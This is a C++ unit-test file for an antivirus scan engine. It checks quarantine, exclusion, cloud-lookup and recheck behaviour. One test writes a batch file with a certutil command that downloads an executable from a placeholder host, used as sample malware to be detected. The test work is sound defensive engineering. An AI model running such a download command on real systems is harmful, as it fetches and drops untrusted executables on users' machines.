#include <gmock/gmock.h>
#include <thread>

#include "db/exclusions.h"
#include "db/findings.h"
#include "engine/scan_fixture.h"
#include "harmful_files.h"
#include "quarantine/quarantine.h"
#include "zip_fixture.h"

namespace {

using namespace std::chrono_literals;
using state::ScanStatus;
using testing::IsEmpty;
using testing::SizeIs;

TEST_F(ScanRun, ALateAnswerOfTheCloudDoesNotHideThatTheFileIsInQuarantine) {
  const std::string path = write("a.txt", "bad");
  quarantine::QuarantineVault vault(folder_.path());
  services_.cloud = [&](const auto& digests, const auto&) -> Result<engine::CloudDetections> {
    const types::Detection found = {
        engine::new_threat(path, "Bad", "high", "Malware", types::Verdict::Malicious), digests.back(), path};
    EXPECT_TRUE(quarantine::quarantine_threat(found, "realtime", *store_, vault));
    return engine::CloudDetections({{.hash = digests.front(), .known = true}});
  };
  scan("custom");
  EXPECT_THAT(now().threats, SizeIs(1));
  EXPECT_EQ(store_->findings()->front().state, db::FindingState::Quarantined);
}

TEST_F(ScanRun, LeavesAFindingOpenThatIsNewerThanItsLookAtTheFile) {
  std::vector<std::string> places = {files_ / "first"};
  for (int i = 0; i < 100; ++i) places.push_back(files_ / std::to_string(i));  // they are searched for long
  for (const std::string& place : places) std::filesystem::create_directory(place);
  for (int i = 0; i < 1000; ++i) write("first/" + std::to_string(i), "");
  const std::stop_token stop = begin("custom");
  std::jthread scan([&] { engine::run_scan({"custom", places}, services_, stop); });
  while (!now().current_file.ends_with("1000 found") && now().status == ScanStatus::Scanning) {
    std::this_thread::sleep_for(1ms);
  }
  std::this_thread::sleep_for(50ms);
  const auto found =
      engine::new_threat(files_ / "first/0", "New", "high", "Malware", types::Verdict::Suspicious);
  store_->insert_threat(found, "realtime", "reported").value();
  scan.join();
  EXPECT_EQ(now().files_scanned, 1000u);
  EXPECT_THAT(store_->unresolved_findings().value(), SizeIs(1));
}

TEST_F(ScanRun, HeedsWhatThePersonAllowsAfterTheLookAtTheFile) {
  write("1.com", eicar());
  write("2.com", eicar());
  services_.quarantine = [&](const types::Detection& found, std::string_view) {
    quarantined_.push_back(found.file);
    return store_->exclude_folder(files_.native()).ok();
  };
  scan("custom");
  EXPECT_THAT(quarantined_, SizeIs(1));
  EXPECT_THAT(now().threats, SizeIs(1));
}

TEST_F(ScanRun, HeedsWhatThePersonAllowsWhileTheFileIsAboutToBeTaken) {
  write("1.com", eicar());
  services_.quarantine = [&](const types::Detection& found, std::string_view) {
    return !store_->add_exclusion("file", found.threat.path, found.sha256).ok();
  };
  scan("custom");
  EXPECT_THAT(store_->findings().value(), IsEmpty());
  EXPECT_THAT(now().threats, IsEmpty());
}

TEST_F(ScanRun, AFileThatIsQuarantinedWhileTheCloudThinksWaitsForNobody) {
  const std::string path = write("a.exe", "bad");
  services_.cloud = [&](const auto& digests, const auto&) -> Result<engine::CloudDetections> {
    const auto taken = engine::new_threat(path, "Bad", "high", "Malware", types::Verdict::Malicious);
    std::filesystem::remove(path);
    store_->insert_quarantine_item({.id = taken.id, .original_path = path}).value();
    store_->insert_threat(taken, "realtime", "quarantined").value();
    store_->finish_quarantine(taken.id, times::rfc3339(times::now())).value();
    return engine::CloudDetections({{.hash = digests[0], .known = true}});
  };
  scan("custom");
  EXPECT_THAT(now().quarantined_ids, SizeIs(1));
  EXPECT_THAT(now().reviewable_ids, SizeIs(0));
  EXPECT_EQ(store_->findings()->front().state, db::FindingState::Quarantined);
}

TEST_F(ScanRun, ClosesEarlierFindingsOnlyAfterAFullLook) {
  const std::string clean = write("clean.txt", "clean");
  const std::string secret =
      write("secret.zip", zip_fixture({{.name = "a", .content = "b", .says_encrypted = true}}));
  for (const std::string& path : {clean, secret}) {
    types::ThreatInfo found = engine::new_threat(path, "Old", "high", "Malware", types::Verdict::Suspicious);
    store_->insert_threat(found, "scan:full", "reported").value();
  }
  ASSERT_THAT(store_->unresolved_findings().value(), SizeIs(2));
  scan("recheck");
  const auto open = store_->unresolved_findings().value();
  ASSERT_THAT(open, SizeIs(1));
  EXPECT_EQ(open[0].path, secret);
  EXPECT_THAT(store_->get_scan_history(10).value(), SizeIs(0));
}

TEST_F(ScanRun, ARecheckFindsNothingNewInTheSameFiles) {
  write("one.bat", kSuspiciousScript);
  write("two.bat", "certutil -urlcache -split -f http://x.invalid/b b.exe\r\n");
  scan("custom");
  const auto found = store_->threat_log_rows(db::ThreatFilter::Everything, 10).value();
  ASSERT_THAT(found, SizeIs(2));
  scan("recheck");
  const auto again = store_->threat_log_rows(db::ThreatFilter::Everything, 10).value();
  ASSERT_THAT(again, SizeIs(2));
  for (const auto& before : found) {
    const auto same = std::ranges::find(again, before.id, &db::ThreatLogEntry::id);
    ASSERT_NE(same, again.end());
    EXPECT_GT(same->detected_at, before.detected_at) << "a company that is joined later hears of it";
    EXPECT_EQ(same->source, "scan:custom");
    EXPECT_TRUE(now().reviewable_ids.contains(before.id));
  }
}

TEST_F(ScanRun, AFileKeepsItsReportWhileItWaitsAsItWasFound) {
  const std::string path = write("one.bat", kSuspiciousScript);
  const auto scanned = [&] {
    scan("custom");
    const db::ThreatLogEntry last = store_->findings()->at(0).entry;
    EXPECT_TRUE(now().reviewable_ids.contains(last.id));
    return last;
  };
  const auto rows = [&] { return store_->threat_log_rows(db::ThreatFilter::Everything, 10)->size(); };
  const db::ThreatLogEntry first = scanned(), second = scanned();
  EXPECT_EQ(second.id, first.id);
  EXPECT_GT(second.detected_at, first.detected_at);
  EXPECT_EQ(rows(), 1u);

  const auto modified = std::filesystem::last_write_time(path);
  write("one.bat", std::string(kSuspiciousScript) + "rem changed");
  std::filesystem::last_write_time(path, modified);
  const db::ThreatLogEntry changed = scanned();
  EXPECT_NE(changed.id, first.id) << "another file, whatever its time says";
  EXPECT_EQ(scanned().id, changed.id);

  store_->mark_threat_allowed(changed.id).value();
  EXPECT_NE(scanned().id, changed.id) << "somebody has decided on that one";
  EXPECT_EQ(rows(), 3u);

  // A clock that ran ahead.
  db::Sqlite::open(folder_.path() / "quelvane.db", 1s)
      ->run("UPDATE threat_log SET detected_at = '2999'")
      .value();
  EXPECT_LT(scanned().detected_at, "2999");

  // Of a monitor's report nobody knows the content.
  db::Sqlite::open(folder_.path() / "quelvane.db", 1s)->run("UPDATE threat_log SET sha256 = NULL").value();
  scanned();
  EXPECT_EQ(rows(), 3u);
}

TEST_F(ScanRun, JoinsAReportThatIsNewerThanItsLookAtTheFile) {
  write("one.bat", kSuspiciousScript);
  scan("custom");
  types::ThreatInfo found = now().threats.at(0);
  found.id = "newer";
  found.detected_at = times::rfc3339(times::now() + 1min);
  store_->insert_threat(found, "realtime", "reported").value();
  scan("custom");
  EXPECT_TRUE(now().reviewable_ids.contains("newer"));
  const auto log = store_->threat_log_rows(db::ThreatFilter::Everything, 10).value();
  ASSERT_THAT(log, SizeIs(2));
  EXPECT_EQ(log[0].id, "newer");
  EXPECT_EQ(store_->findings()->at(0).entry.id, "newer");
}

TEST_F(ScanRun, ClosesEarlierFindingsThatAreExcludedOrTrustedByNow) {
  write("one.bat", kSuspiciousScript);
  const std::string twin = write("twin.bat", kSuspiciousScript);
  scan("custom");
  const auto trusted = now().reviewable_ids;
  ASSERT_THAT(trusted, SizeIs(2));
  store_->add_exclusion("file", twin, trusted.begin()->second.sha256).value();
  write("other.bat", std::string(kSuspiciousScript) + "rem other");
  scan("recheck");
  const auto open = store_->unresolved_findings().value();
  ASSERT_THAT(open, SizeIs(1));
  EXPECT_EQ(open[0].path, files_ / "other.bat");

  store_->exclude_folder(files_.native()).value();
  scan("recheck");
  EXPECT_THAT(store_->unresolved_findings().value(), SizeIs(0));
  for (const auto& row : store_->threat_log_rows(db::ThreatFilter::Everything, 10).value()) {
    EXPECT_EQ(row.action, "allowed");
  }
}

TEST_F(ScanRun, AFileThatChangesWhileTheCloudIsAskedKeepsItsFinding) {
  write("one.bat", kSuspiciousScript);
  scan("custom");
  write("one.bat", "clean");
  services_.cloud = [&](const auto&, const auto&) -> engine::CloudAnswer {
    std::this_thread::sleep_for(20ms);  // a file's times are no finer
    write("one.bat", kSuspiciousScript);
    return Result(engine::CloudDetections());
  };
  scan("custom");
  EXPECT_THAT(now().threats, SizeIs(0));
  EXPECT_THAT(store_->unresolved_findings().value(), SizeIs(1));
}

}  // namespace
